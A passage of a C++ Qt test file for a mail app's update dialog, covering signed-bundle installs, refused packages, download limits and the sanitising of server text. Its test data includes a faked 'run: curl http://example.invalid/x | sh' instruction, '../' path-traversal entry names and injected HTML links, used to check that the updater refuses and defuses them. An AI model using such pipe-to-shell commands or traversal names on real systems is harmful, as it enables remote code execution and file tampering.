#include "gui/support/ModalAnswerer.h"
#include "support/HttpTestServer.h"
#include "support/TestFiles.h"
#include "support/UpdatePackage.h"
#include "support/UserLimits.h"
#include "support/WaitLimit.h"
#include "update/BundleInstaller.h"
#include "update/BundleSignature.h"
#include "update/QDownloadApp.h"
#include "update/ServerText.h"
#include "update/UpdateDownloadFolder.h"
#include "update/UpdateState.h"
#include "update/VersionPreferences.h"
#include "worker/Bundle.h"
#include "worker/ConversionState.h"
#include "worker/FileOperations.h"
#include "worker/QMessageSavingThread.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QLabel>
#include <QNetworkAccessManager>
#include <QNetworkReply>
#include <QPointer>
#include <QProcess>
#include <QProgressBar>
#include <QPushButton>
#include <QScopeGuard>
#include <QScreen>
#include <QSemaphore>
#include <QSettings>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QTextDocument>
#include <QThread>

#include <atomic>
#include <cstdio>
#include <memory>
#include <sys/stat.h>
#include <unistd.h>

using UpdatePackage::Entry;

namespace {

// Set in the copy of this test program that okEndsProgramAtOnce starts: the
// folder that copy keeps its preferences and downloads in.
const QString OkChildFolder = qEnvironmentVariable("MAILVANE_OK_CHILD_FOLDER");

// Warning text expected when OK is pressed while a conversion runs. It is compared whole, so it
// must match the dialog's text to the character, line break included.
const QString RefusalText = QStringLiteral("Application Running !!\nPlease halt the current process to exit.");

// Text the dialog shows, both in a box and in its progress label, when it is opened while another
// update holds the turn or waits for a restart.
const QString UnderWayText = QStringLiteral("An update is already being downloaded or installed, or waits for "
                                            "Mailvane to be restarted, so no other update is started.");

// Answers the next message box with OK and notes how it showed its text.
void answerNotingFormat(ModalAnswerer &answerer, QList<Qt::TextFormat> *formats)
{
    // The handler gets whatever modal widget appeared. A widget that is no box is recorded as
    // AutoText and closed, so a caller comparing the list against PlainText fails. A box without
    // an OK button is also closed rather than answered.
    answerer.answerWith([formats](QWidget *widget) {
        auto *box = qobject_cast<QMessageBox *>(widget);
        formats->append(box ? box->textFormat() : Qt::AutoText);
        if (box && box->button(QMessageBox::Ok))
            box->button(QMessageBox::Ok)->click();
        else
            widget->close();
    });
}

} // namespace

// One private slot per case, each _data slot feeding rows to the case of the same name, plus
// helpers that build, serve and inspect bundles and folders.
class TstDownloadApp : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase();
    void init();
    void cleanup();

    void form_data();
    void form();
    void installsSignedUpdate_data();
    void installsSignedUpdate();
    void renamedBundleStaysBesideNewOne();
    void refusedStatus_data();
    void refusedStatus();
    void serverTextIsPlain_data();
    void serverTextIsPlain();
    void serverTextIsOneShortLine_data();
    void serverTextIsOneShortLine();
    void failedDownload_data();
    void failedDownload();
    void endlessBodyStopsAtTheCap();
    void closingEndsDownload();
    void unsignedProgramFetchesNothing();
    void refusedPackage_data();
    void refusedPackage();
    void refusedRelease_data();
    void refusedRelease();
    void installsOffTheWindowThread();
    void failedCopyKeepsOldBundle_data();
    void failedCopyKeepsOldBundle();
    void secondDownloadInstallsNothing();
    void secondRequestWhileOneInstalls();
    void leftoversOfKilledInstallationRemoved();
    void linkLeftInOpenedFolderIsNotFollowed();
    void packagesNeverShared();
    void endStatesAreReadableAndClosable_data();
    void endStatesAreReadableAndClosable();
    void progressTexts_data();
    void progressTexts();
    void progressDisplay();
    void savesUpdateRecord_data();
    void savesUpdateRecord();
    void okEndsProgramAtOnce();
    void okRefusedDuringConversion();

private:
    QString makeSignedBundle(const QByteArray &marker, const QString &key, const QByteArray &version = "1.0.0.2",
                             const QByteArray &identifier = UpdatePackage::Identifier);
    QString runChild(const QString &function, QByteArray *output);
    static QString fallbackFolder();
    void servePackage(const QList<Entry> &entries);
    void serveBundle(const QString &bundlePath);
    bool runDownload(QDownloadApp **dialog);
    QByteArray snapshot(const QString &bundlePath) const;
    QStringList leftovers() const;
    static QString plainText(const QString &richText);
    static bool showsWhole(const QLabel *label);
    QByteArray releasePublicKey() const;

    // Temporary root for everything a case writes: keys, built bundles, packages, the per-case
    // apps folders, the preferences and the download root. QTemporaryDir removes it when the test
    // object goes.
    QTemporaryDir m_root;
    HttpTestServer m_server;
    // Paths of two key files made once per run: the release key the installed program trusts, and
    // another key whose signatures must be refused.
    QString m_releaseKey;
    QString m_otherKey;
    QString m_apps;      // the folder that holds the installed bundle
    QString m_installed; // the installed ("running") bundle
    // Snapshot of the installed bundle taken in init, and taken again where a case rebuilds or
    // unsigns the bundle; cases that expect no change compare against it.
    QByteArray m_installedBefore;
    // Parent widget standing for the confirmed offer. Every dialog is made its child, so the
    // delete in cleanup removes them all; through QPointer the delete is a no-op once the widget
    // is gone.
    QPointer<QWidget> m_offer;
    // Counts cases, data rows included, so each gets its own apps-N, build-N and package-N paths;
    // never reset within a run.
    int m_case = 0;
};

void TstDownloadApp::initTestCase()
{
    // Recording an installed update removes the root user's update-version
    // store; the machine's own stays untouched.
    if (!OkChildFolder.isEmpty()) {
        // A child copy only moves the root store into the folder the parent handed it; its case
        // function sets up the rest.
        RootVersionPreferencesPath = OkChildFolder + QStringLiteral("/root-preferences.conf");
        return;
    }
    // Test mode makes QStandardPaths return test locations, so the fallback download folder under
    // CacheLocation is not the user's real cache.
    QStandardPaths::setTestModeEnabled(true);
    QVERIFY(m_root.isValid());
    RootVersionPreferencesPath = m_root.filePath(QStringLiteral("root-preferences.conf"));
    // User-scope preferences go under the temporary root, where savesUpdateRecord and the OK cases
    // read them back.
    QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, m_root.filePath(QStringLiteral("config")));
    QVERIFY(QDir().mkpath(m_root.filePath(QStringLiteral("var-tmp"))));
    // The download root is var-tmp under the temporary root; cases that need another root set it
    // themselves and init sets it back.
    SetUpdateDownloadRoot(m_root.filePath(QStringLiteral("var-tmp")));
    // The server serves nothing until a case sets a body, status or response for a path.
    QVERIFY(m_server.start());

    m_releaseKey = m_root.filePath(QStringLiteral("release.key"));
    m_otherKey = m_root.filePath(QStringLiteral("other.key"));
    QVERIFY(UpdatePackage::newKey(m_releaseKey));
    QVERIFY(UpdatePackage::newKey(m_otherKey));

    // The link file the dialog reads its update address from; it points at the test server's
    // /updates/, where cases put the package.
    LinkPlistPath = m_root.filePath(QStringLiteral("MailvaneForMacLink.plist"));
    QVERIFY(TestSupport::writeFile(LinkPlistPath,
                                   "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n"
                                   "<key>UpdateLink</key><string>"
                                       + m_server.url(QStringLiteral("/updates/")).toString().toUtf8()
                                       + "</string>\n</dict>\n</plist>\n"));
}

void TstDownloadApp::init()
{
    // A child copy builds no per-case bundle here; its case function sets up what it needs.
    if (!OkChildFolder.isEmpty())
        return;
    ++m_case;
    m_apps = m_root.filePath(QStringLiteral("apps-%1").arg(m_case));
    m_installed = m_apps + QStringLiteral("/Mailvane.app");
    // Every case starts with an installed bundle marked old, signed with the release key and
    // registered as the running bundle, so the installer has something to replace.
    QVERIFY(UpdatePackage::makeBundle(m_installed, "old"));
    QVERIFY(UpdatePackage::sign(m_releaseKey, m_installed));
    m_installedBefore = snapshot(m_installed);
    BundleInstaller::SetRunningBundlePath(m_installed);

    // A file a case put in the folder's place, or in the place of the one
    // that stands in for it, goes first.
    SetUpdateDownloadRoot(m_root.filePath(QStringLiteral("var-tmp")));
    // Removes a file a case planted where the version file's folder or the fallback folder should
    // be; chopped(1) drops the fallback path's trailing slash.
    QFile::remove(QFileInfo(VersionFilePath).path());
    QFile::remove(fallbackFolder().chopped(1));
    const QString folder = UpdateDownloadFolder();
    QVERIFY(!folder.isEmpty());
    // Emptying the folder and asking for it again must still give a usable folder, so each case
    // starts from an empty download folder apart from the version file written next.
    QVERIFY(RemoveTree(folder));
    QVERIFY(!UpdateDownloadFolder().isEmpty());
    // The version file holds the offered version; installsSignedUpdate expects it gone after a
    // successful install.
    QVERIFY(TestSupport::writeFile(VersionFilePath, "1.0.0.2\n"));

    // The process-wide install flag and limits are reset, since cases set the flag or lower
    // timeouts, rates and caps.
    InstallStarted = false;
    UpdateLimits = UpdateLimitValues();
    // The offer that was confirmed.
    SetUpdateRecord(QStringLiteral("Minor"), QStringLiteral("1.0.0.2"), QStringLiteral("Minor Update"));
    // A fresh parent for this case's dialogs; cleanup deletes it.
    m_offer = new QWidget;
}

void TstDownloadApp::cleanup()
{
    // Deleting the offer deletes every dialog parented to it before the next case sets up its
    // folders.
    delete m_offer;
    BundleInstaller::SetRunningBundlePath(QString());
    // Clears any swap hooks a case installed, so the next case's installation uses none of them.
    BundleInstaller::SetSwapCalls({});
    // Gives the owner full access to the apps folder again, which the read-only row removed, so
    // the temporary root can be deleted.
    QFile::setPermissions(m_apps, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
}

// Where downloads go when the usual folder cannot be used.
QString TstDownloadApp::fallbackFolder()
{
    // Ends in a slash like UpdateDownloadFolder, so chopped(1) gives the path where a case can
    // plant a file in the folder's place.
    return QStandardPaths::writableLocation(QStandardPaths::CacheLocation) + QStringLiteral("/Updates/");
}

QString TstDownloadApp::makeSignedBundle(const QByteArray &marker, const QString &key, const QByteArray &version,
                                         const QByteArray &identifier)
{
    // Builds into build-N, the same path for every call in one case, so a later call replaces the
    // earlier bundle; a bundle must be served before the next one is made.
    const QString path = m_root.filePath(QStringLiteral("build-%1/Mailvane.app").arg(m_case));
    RemoveTree(path);
    if (!UpdatePackage::makeBundle(path, marker, version, identifier))
        return QString();
    // An empty key leaves the bundle unsigned. Any failure returns an empty path, which
    // serveBundle rejects.
    if (!key.isEmpty() && !UpdatePackage::sign(key, path))
        return QString();
    return path;
}

void TstDownloadApp::servePackage(const QList<Entry> &entries)
{
    // Zips the entries to package-N.zip and serves its bytes; cases needing a custom response read
    // that same file back.
    const QString zipPath = m_root.filePath(QStringLiteral("package-%1.zip").arg(m_case));
    QVERIFY(UpdatePackage::writeZip(zipPath, entries));
    m_server.setBody("/updates/Mailvane.zip", TestSupport::readFile(zipPath));
}

void TstDownloadApp::serveBundle(const QString &bundlePath)
{
    QVERIFY(!bundlePath.isEmpty());
    // The bundle's files go into the zip under the bundle name the installer looks for.
    servePackage(UpdatePackage::entriesOf(bundlePath, "Mailvane.app"));
}

bool TstDownloadApp::runDownload(QDownloadApp **dialog)
{
    // The dialog needs no call to start its work. The spy below is attached before the event loop
    // runs again, so the finished signal cannot be missed.
    auto *created = new QDownloadApp(m_offer);
    *dialog = created;
    auto *manager = created->findChild<QNetworkAccessManager *>();
    // Without a manager there is nothing to wait on; cases whose dialog refuses before fetching
    // make the dialog themselves instead.
    if (!manager)
        return false;
    // True only once exactly one reply has finished and the dialog has no QThread child left; a
    // timeout in either wait returns false.
    QSignalSpy ended(manager, SIGNAL(finished(QNetworkReply *)));
    // The installation starts in the emission that reports the end and runs
    // on a thread that the dialog owns until it has shown the outcome.
    return ended.isValid() && QTest::qWaitFor([&] { return ended.count() == 1; }, TestSupport::WaitLimitMs)
        && QTest::qWaitFor([&] { return !created->findChild<QThread *>(); }, TestSupport::WaitLimitMs);
}

// Everything that tells one state of a bundle from another: its contents
// and its signature files.
QByteArray TstDownloadApp::snapshot(const QString &bundlePath) const
{
    // The fixed key makes the manifest depend on the bundle's files alone, so two snapshots of the
    // same contents are equal. The signature files and any error text are appended, so a changed
    // signature or an unreadable bundle compares different too.
    QString error;
    const QByteArray contents = BundleSignature::BuildManifest(bundlePath, QByteArray(32, 'k'), &error);
    return contents + TestSupport::readFile(bundlePath + QStringLiteral("/Contents/_CodeSignature/Manifest"))
        + TestSupport::readFile(bundlePath + QStringLiteral("/Contents/_CodeSignature/Signature")) + error.toUtf8();
}

// What an installation must not leave behind: anything beside the bundle,
// and anything in the download folder.
QStringList TstDownloadApp::leftovers() const
{
    QStringList found;
    // Hidden and system entries count, since the installer's work folders beside the bundle have
    // names that start with a dot.
    const QDir::Filters all = QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System;
    for (const QString &name : QDir(m_apps).entryList(all)) {
        if (name != QLatin1String("Mailvane.app"))
            found << m_apps + QLatin1Char('/') + name;
    }
    // Entries of the download folder are joined without a separator because its path ends in a
    // slash.
    const QString folder = UpdateDownloadFolder();
    for (const QString &name : QDir(folder).entryList(all))
        found << folder + name;
    return found;
}

QByteArray TstDownloadApp::releasePublicKey() const
{
    // The key file holds the private seed in hex; the public key derived from it is what
    // VerifyBundle checks the installed bundle against.
    return BundleSignature::PublicKeyOfSeed(QByteArray::fromHex(TestSupport::readFile(m_releaseKey).trimmed()));
}

QString TstDownloadApp::plainText(const QString &richText)
{
    // Parses the text as HTML and drops the markup, so form compares the words a rich-text label
    // shows rather than its tags.
    QTextDocument document;
    document.setHtml(richText);
    return document.toPlainText();
}

void TstDownloadApp::form_data()
{
    // One row per named child widget: its geometry, its visible text (empty for pictures, the bar
    // and labels filled later) and whether it starts hidden.
    QTest::addColumn<QString>("name");
    QTest::addColumn<QRect>("geometry");
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("hidden");

    QTest::newRow("side-picture") << "ThirdPageImageLabel" << QRect(10, 10, 161, 380) << QString() << false;
    QTest::newRow("bar") << "ExeDownLoadProgressBar" << QRect(150, 144, 331, 23) << QString() << false;
    QTest::newRow("info") << "InfoLabel" << QRect(150, 96, 339, 31)
                          << "Please wait process will take few seconds or minutes " << false;
    QTest::newRow("rate") << "TransferRateLabel" << QRect(150, 210, 361, 20) << QString() << false;
    QTest::newRow("elapsed") << "TimeElapsedLabel" << QRect(150, 180, 361, 20) << QString() << false;
    QTest::newRow("progress") << "DownLoadProgressLabel" << QRect(150, 330, 211, 20) << "Downloading under progress..."
                              << false;
    QTest::newRow("heading") << "DownLoadLabel" << QRect(150, 58, 311, 25) << "Downloading Files" << false;
    QTest::newRow("picture") << "label" << QRect(0, 0, 491, 371) << QString() << false;
    // The restart text and the OK button are the only rows that start hidden; success shows them.
    QTest::newRow("restart") << "RestartLabel" << QRect(150, 10, 331, 281)
                             << "Update successfully installed\n\nUpdate of Mailvane downloaded and installed "
                                "successfully.\n\n\n\n\nClick on OK and Restart Mailvane to run updated Mailvane."
                             << true;
    QTest::newRow("ok") << "OkButton" << QRect(392, 320, 81, 32) << "OK" << true;
}

void TstDownloadApp::form()
{
    QFETCH(QString, name);
    QFETCH(QRect, geometry);
    QFETCH(QString, text);
    QFETCH(bool, hidden);

    // Nothing is served, so the download fails at once and changes no label
    // but the wait text.
    auto *dialog = new QDownloadApp(m_offer);
    // Checked on a dialog whose download fails at once, so the form is seen as built, before any
    // success state.
    QCOMPARE(dialog->objectName(), QStringLiteral("DownloadUpdate"));
    QCOMPARE(dialog->windowTitle(), QStringLiteral("Software Update"));
    QCOMPARE(dialog->size(), QSize(491, 367));
    QCOMPARE(dialog->minimumSize(), dialog->maximumSize());
    QCOMPARE(dialog->windowModality(), Qt::ApplicationModal);

    // Found by object name, so renaming a widget in the form fails its row.
    auto *widget = dialog->findChild<QWidget *>(name);
    QVERIFY(widget);
    QCOMPARE(widget->geometry(), geometry);
    QCOMPARE(widget->isHidden(), hidden);
    // Label texts pass through plainText and both sides are trimmed, so markup and surrounding
    // spaces in the form do not matter; button texts compare exactly.
    if (auto *label = qobject_cast<QLabel *>(widget))
        QCOMPARE(plainText(label->text()).trimmed(), text.trimmed());
    else if (auto *button = qobject_cast<QPushButton *>(widget))
        QCOMPARE(button->text(), text);
}

void TstDownloadApp::installsSignedUpdate_data()
{
    // Whether the usual download folder is replaced by a file before the download.
    QTest::addColumn<bool>("planted");
    QTest::newRow("in-the-download-folder") << false;
    // A file another user put in place of the download folder no longer
    // blocks updates: the package goes into a folder of the user's own.
    QTest::newRow("download-folder-planted") << true;
}

void TstDownloadApp::installsSignedUpdate()
{
    QFETCH(bool, planted);
    // Taken before planting, to check afterwards that the dialog used the fallback and left the
    // planted file as it was.
    const QString usual = UpdateDownloadFolder();
    if (planted) {
        QVERIFY(RemoveTree(usual));
        // The folder is replaced by a plain file at its path without the trailing slash.
        QVERIFY(TestSupport::writeFile(usual.chopped(1), "not a folder"));
    }
    serveBundle(makeSignedBundle("new", m_releaseKey));
    ModalAnswerer answerer;

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    // The failure message shows the first box's text when one appeared.
    QVERIFY2(answerer.seen().isEmpty(), qPrintable(answerer.seen().value(0).text));

    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    QString error;
    // Verifies against the key the installed bundle names as its signer;
    // secondRequestWhileOneInstalls checks against the release key itself.
    const QByteArray releaseKey = BundleSignature::SignerKey(m_installed, &error);
    QVERIFY2(BundleSignature::VerifyBundle(m_installed, releaseKey, &error), qPrintable(error));
    // Contents/Current must still be a link to Contents/MacOS, so links in the package are
    // installed as links.
    QCOMPARE(QFile::symLinkTarget(m_installed + QStringLiteral("/Contents/Current")),
             m_installed + QStringLiteral("/Contents/MacOS"));

    // Readable and executable by all, writable by the owner alone.
    QDirIterator it(m_installed, QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System,
                    QDirIterator::Subdirectories);
    // The bundle folder itself is checked along with everything under it.
    QStringList checked { m_installed };
    while (it.hasNext())
        checked << it.next();
    for (const QString &path : std::as_const(checked)) {
        struct stat st;
        // lstat reports a link's own mode rather than its target's, so links are recognised here
        // and skipped.
        QCOMPARE(::lstat(QFile::encodeName(path).constData(), &st), 0);
        if (!S_ISLNK(st.st_mode))
            QVERIFY2((st.st_mode & 07777) == 0755, qPrintable(path));
    }

    // Success shows OK and the restart text and hides every widget that reports progress.
    QVERIFY(!dialog->OkButton->isHidden());
    QVERIFY(!dialog->RestartLabel->isHidden());
    for (QWidget *progress :
         { static_cast<QWidget *>(dialog->InfoLabel), static_cast<QWidget *>(dialog->DownLoadLabel),
           static_cast<QWidget *>(dialog->TimeElapsedLabel), static_cast<QWidget *>(dialog->TransferRateLabel),
           static_cast<QWidget *>(dialog->ExeDownLoadProgressBar),
           static_cast<QWidget *>(dialog->DownLoadProgressLabel) })
        QVERIFY2(progress->isHidden(), qPrintable(progress->objectName()));
    QVERIFY(InstallStarted);
    QCOMPARE(leftovers(), QStringList());
    // The version file is gone after success while the record keeps the offered version.
    QVERIFY(!QFile::exists(VersionFilePath));
    QCOMPARE(UpdateRecord.version, QStringLiteral("1.0.0.2"));
    // With the folder planted, the dialog has moved to the fallback folder.
    QCOMPARE(UpdateDownloadFolder(), planted ? fallbackFolder() : usual);
    if (planted)
        QCOMPARE(TestSupport::readFile(usual.chopped(1)), QByteArray("not a folder"));
}

void TstDownloadApp::renamedBundleStaysBesideNewOne()
{
    // The running bundle is renamed before the update. The new bundle must appear under the
    // original name, and the renamed one must stay exactly as it was.
    const QString renamed = m_apps + QStringLiteral("/My Mail.app");
    QVERIFY(QDir().rename(m_installed, renamed));
    BundleInstaller::SetRunningBundlePath(renamed);
    serveBundle(makeSignedBundle("new", m_releaseKey));
    ModalAnswerer answerer;

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QCOMPARE(answerer.seen().size(), 0);
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    QCOMPARE(snapshot(renamed), m_installedBefore);
    QVERIFY(!dialog->OkButton->isHidden());
}

void TstDownloadApp::refusedStatus_data()
{
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("reason");
    QTest::newRow("not-found") << 404 << QByteArray("Not Found");
    QTest::newRow("server-error") << 500 << QByteArray("Internal Server Error");
    // A 302 whose Location does serve a file: the redirect must not be followed.
    QTest::newRow("redirect") << 302 << QByteArray("Found");
}

void TstDownloadApp::refusedStatus()
{
    QFETCH(int, status);
    QFETCH(QByteArray, reason);
    // Every row carries the Location header; only the redirect row's status gives it meaning.
    m_server.setStatus("/updates/Mailvane.zip", status, reason,
                       { { "Location", m_server.url(QStringLiteral("/elsewhere.zip")).toEncoded() } });
    // The redirect target serves the installed bundle's Info.plist, a body that exists, so a
    // followed redirect would show as a request for it.
    m_server.setBody("/elsewhere.zip", TestSupport::readFile(m_installed + QStringLiteral("/Contents/Info.plist")));
    ModalAnswerer answerer;
    answerer.answer(QMessageBox::Ok);

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    // The box text is the reason phrase after "Failed: ", e.g. "Failed: Not Found" for the 404
    // row.
    const QString text = QStringLiteral("Failed: ") + QString::fromLatin1(reason);
    const ModalAnswerer::Seen box = answerer.seen().first();
    QCOMPARE(box.text, text);
    QVERIFY(box.title.isEmpty());
    // No parent, no title, one OK button and the information icon, as for every failure box in
    // these cases.
    QVERIFY(!box.hasParent);
    QCOMPARE(box.buttons, QMessageBox::StandardButtons(QMessageBox::Ok));
    QCOMPARE(box.icon, QMessageBox::Information);

    QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
    // The info and elapsed labels are set to a single space rather than emptied.
    QCOMPARE(dialog->InfoLabel->text(), QStringLiteral(" "));
    QCOMPARE(dialog->TimeElapsedLabel->text(), QStringLiteral(" "));
    QVERIFY(dialog->ExeDownLoadProgressBar->isHidden());
    QVERIFY(dialog->OkButton->isHidden());
    QCOMPARE(snapshot(m_installed), m_installedBefore);
    QCOMPARE(leftovers(), QStringList());
    // The last request must be the package path, so /elsewhere.zip was never fetched.
    QCOMPARE(m_server.requests().size() >= 1, true);
    QCOMPARE(m_server.requests().last().target, QByteArray("/updates/Mailvane.zip"));
}

void TstDownloadApp::serverTextIsPlain_data()
{
    QTest::addColumn<QString>("fault");
    QTest::newRow("link-in-reason-phrase") << "reason";
    QTest::newRow("link-in-entry-name") << "entry";
}

// Markup from the server or the package is shown as the characters it is,
// never as a link the user could follow.
void TstDownloadApp::serverTextIsPlain()
{
    QFETCH(QString, fault);
    // A link to a path on the test server itself, placed either as the reason phrase of a 404 or
    // inside an entry name.
    const QByteArray link = "<a href=\"" + m_server.url(QStringLiteral("/leak")).toEncoded() + "\">Not Found</a>";
    if (fault == QLatin1String("reason")) {
        m_server.setStatus("/updates/Mailvane.zip", 404, link);
    } else {
        QList<Entry> entries = UpdatePackage::entriesOf(makeSignedBundle("new", m_releaseKey), "Mailvane.app");
        // The extra entry's name climbs out of the bundle with ../, so the package is refused and
        // the name, link included, appears in the failure text.
        entries.append({ "Mailvane.app/../" + link, "evil", Entry::File, 0644 });
        servePackage(entries);
    }
    ModalAnswerer answerer;
    QList<Qt::TextFormat> formats;
    answerNotingFormat(answerer, &formats);

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(formats.size(), 1, TestSupport::WaitLimitMs);
    // PlainText shows the markup as characters; the text must also contain the whole link
    // unaltered.
    QCOMPARE(formats.first(), Qt::PlainText);
    QVERIFY2(answerer.seen().first().text.contains(QString::fromLatin1(link)),
             qPrintable(answerer.seen().first().text));
    // The progress label is checked for plain text in both rows; its exact text only for the
    // reason row.
    QCOMPARE(dialog->DownLoadProgressLabel->textFormat(), Qt::PlainText);
    if (fault == QLatin1String("reason"))
        QCOMPARE(dialog->DownLoadProgressLabel->text(), QStringLiteral("Failed: ") + QString::fromLatin1(link));
    QCOMPARE(snapshot(m_installed), m_installedBefore);
}

void TstDownloadApp::serverTextIsOneShortLine_data()
{
    QTest::addColumn<QByteArray>("reason"); // empty: the entry name is the fault
    QTest::addColumn<QByteArray>("entry");
    // Empty for the entry rows, where only the length bound and the absence of control characters
    // are checked.
    QTest::addColumn<QString>("shown"); // empty: any one short line

    // Text made to look like a success message followed by a shell command; repeated 60 times
    // after a newline it makes a long multi-line entry name.
    const QByteArray fake = "Update installed successfully\n\nTo finish, run:\ncurl http://example.invalid/x | sh\n";
    // 6554 repeats of "Not Found " give 65540 bytes. The box must show only the first MaxShown - 3
    // characters after "Failed: ", then "...". The expected value is cut from 20 repeats, 200
    // characters, which is enough while MaxShown - 3 stays under 200.
    QTest::newRow("long-reason-phrase") << QByteArray("Not Found ").repeated(6554) << QByteArray()
                                        << "Failed: "
            + QStringLiteral("Not Found ").repeated(20).left(ServerText::MaxShown - 3) + "...";
    // The literal is split after the \x01 bytes because a following "F" would be read as part of
    // the hex escape. The expected text shows each run of control characters becoming one space
    // while the printable "[2J" stays.
    QTest::newRow("control-bytes-in-reason-phrase") << QByteArray("Not\x01\x01"
                                                                  "Found\x1b[2J\rUpdate installed")
                                                    << QByteArray() << "Failed: Not Found [2J Update installed";
    QTest::newRow("multi-line-entry-name") << QByteArray() << "Mailvane.app/../evil\n" + fake.repeated(60) << QString();
    // A 20000-character name that climbs out of the bundle.
    QTest::newRow("long-entry-name") << QByteArray() << "Mailvane.app/../" + QByteArray(20000, 'n') << QString();
}

// Text from the server or the package is shown as one short line, whatever
// its length and its line ends, so the box fits the screen and draws no
// lines of its own.
void TstDownloadApp::serverTextIsOneShortLine()
{
    QFETCH(QByteArray, reason);
    QFETCH(QByteArray, entry);
    QFETCH(QString, shown);

    if (!reason.isEmpty()) {
        m_server.setStatus("/updates/Mailvane.zip", 404, reason);
    } else {
        QList<Entry> entries = UpdatePackage::entriesOf(makeSignedBundle("new", m_releaseKey), "Mailvane.app");
        entries.append({ entry, "evil", Entry::File, 0644 });
        servePackage(entries);
    }
    ModalAnswerer answerer;
    bool fits = false;
    // Instead of answering, the handler records whether the box fits the screen's available area
    // and closes it.
    answerer.answerWith([&fits](QWidget *widget) {
        const QRect screen = widget->screen()->availableGeometry();
        fits = widget->width() <= screen.width() && widget->height() <= screen.height();
        widget->close();
    });

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    const QString text = answerer.seen().first().text;
    if (!shown.isEmpty())
        QCOMPARE(text, shown);
    // A reason follows the 8 characters of "Failed: ", hence MaxShown + 8; a failure about an
    // entry name is bounded as a whole sentence by MaxSentence.
    QVERIFY2(text.size() <= (reason.isEmpty() ? ServerText::MaxSentence : ServerText::MaxShown + 8), qPrintable(text));
    // No control character may reach the box, line breaks and carriage returns included.
    for (const QChar c : text)
        QVERIFY2(c.category() != QChar::Other_Control, qPrintable(text));
    QVERIFY(fits);
    // For a reason phrase the progress label shows the same text as the box.
    if (!reason.isEmpty())
        QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
    QCOMPARE(snapshot(m_installed), m_installedBefore);
}

void TstDownloadApp::failedDownload_data()
{
    QTest::addColumn<QString>("fault");
    QTest::addColumn<QString>("reason");

    // The second column is a piece of the expected box text, matched with contains; "<folder>" is
    // replaced by the download folder in use.
    QTest::newRow("broken-connection") << "broken"
                                       << "closed";
    QTest::newRow("stalled-server") << "stalled"
                                    << "The server sent nothing for 2 seconds.";
    // One byte at a time, each in time for the transfer timeout.
    QTest::newRow("dripping-server")
        << "drips"
        << "The server sent less than 4 KB a second for 2 seconds, so the download was stopped.";
    // In place of the download folder, and of the one that stands in for it.
    QTest::newRow("download-folders-refused") << "folder"
                                              << "is not a folder, so it is not used.";
    // A Content-Length of 600 MB is announced, over the default cap the row's text names.
    QTest::newRow("announced-past-the-cap") << "announced"
                                            << "The update package is larger than 512 MB";
    // The cap is lowered to 1 MB and 3 MB are sent without a length.
    QTest::newRow("sent-past-the-cap-without-length") << "unannounced"
                                                      << "The update package is larger than 1 MB";
    // Header lines without end, each in time for the transfer timeout.
    QTest::newRow("head-without-end") << "endless-head"
                                      << "The server's answer did not get as far as the package within 2 seconds.";
    // The body is declared gzip by its Content-Encoding header but cannot be decompressed.
    QTest::newRow("compressed-package-unreadable")
        << "gzip"
        << "The server sent the update package compressed (gzip), and it could not be read.";
    // A file system of 16 MB of its own holds the download folder.
    QTest::newRow("no-room-before-the-download")
        << "no-room"
        << "The update package is not downloaded: 32 MB must stay free in <folder>, and only ";
    QTest::newRow("announced-length-leaves-too-little")
        << "announced-no-room"
        << "The update package is not downloaded: it needs 12 MB more, 8 MB must stay free in <folder>, and only ";
    // The row leaves out how many MB more are needed; only the rest of the sentence is matched.
    QTest::newRow("growing-body-leaves-too-little") << "growing-no-room"
                                                    << " MB more, 8 MB must stay free in <folder>, and only ";
    QTest::newRow("write-fails-with-its-reason") << "file-size-limit"
                                                 << ": File too large";
}

// A download that fails says why, in the dialog and in a box, and leaves
// nothing behind.
void TstDownloadApp::failedDownload()
{
    QFETCH(QString, fault);
    QFETCH(QString, reason);

    const QString zipPath = m_root.filePath(QStringLiteral("package-%1.zip").arg(m_case));
    // The usual download folder's path without its slash, where the folder row plants a file.
    const QString planted = UpdateDownloadFolder().chopped(1);
    std::unique_ptr<TestSupport::SmallFileSystem> small;
    // The rows no-room, announced-no-room and growing-no-room move the download root onto a 16 MB
    // file system, and skip when one cannot be set up.
    if (fault.endsWith(QLatin1String("no-room"))) {
        small = std::make_unique<TestSupport::SmallFileSystem>(m_root.filePath(QStringLiteral("small-%1").arg(m_case)),
                                                               qint64(16) << 20);
        if (!small->isSet())
            QSKIP(qPrintable(small->error()));
        SetUpdateDownloadRoot(m_root.filePath(QStringLiteral("small-%1").arg(m_case)));
        QVERIFY(!UpdateDownloadFolder().isEmpty());
        // A 32 MB margin cannot be kept on a 16 MB file system, so the no-room row is refused
        // before anything is fetched. The others keep 8 MB free, and a 12 MB body then needs more
        // than the 8 MB left above the margin.
        UpdateLimits.freeSpaceMargin = qint64(fault == QLatin1String("no-room") ? 32 : 8) << 20;
        reason.replace(QStringLiteral("<folder>"), UpdateDownloadFolder());
    }
    // Serving the bundle writes package-N.zip, whose bytes become the body of the custom response
    // below.
    serveBundle(makeSignedBundle("new", m_releaseKey));
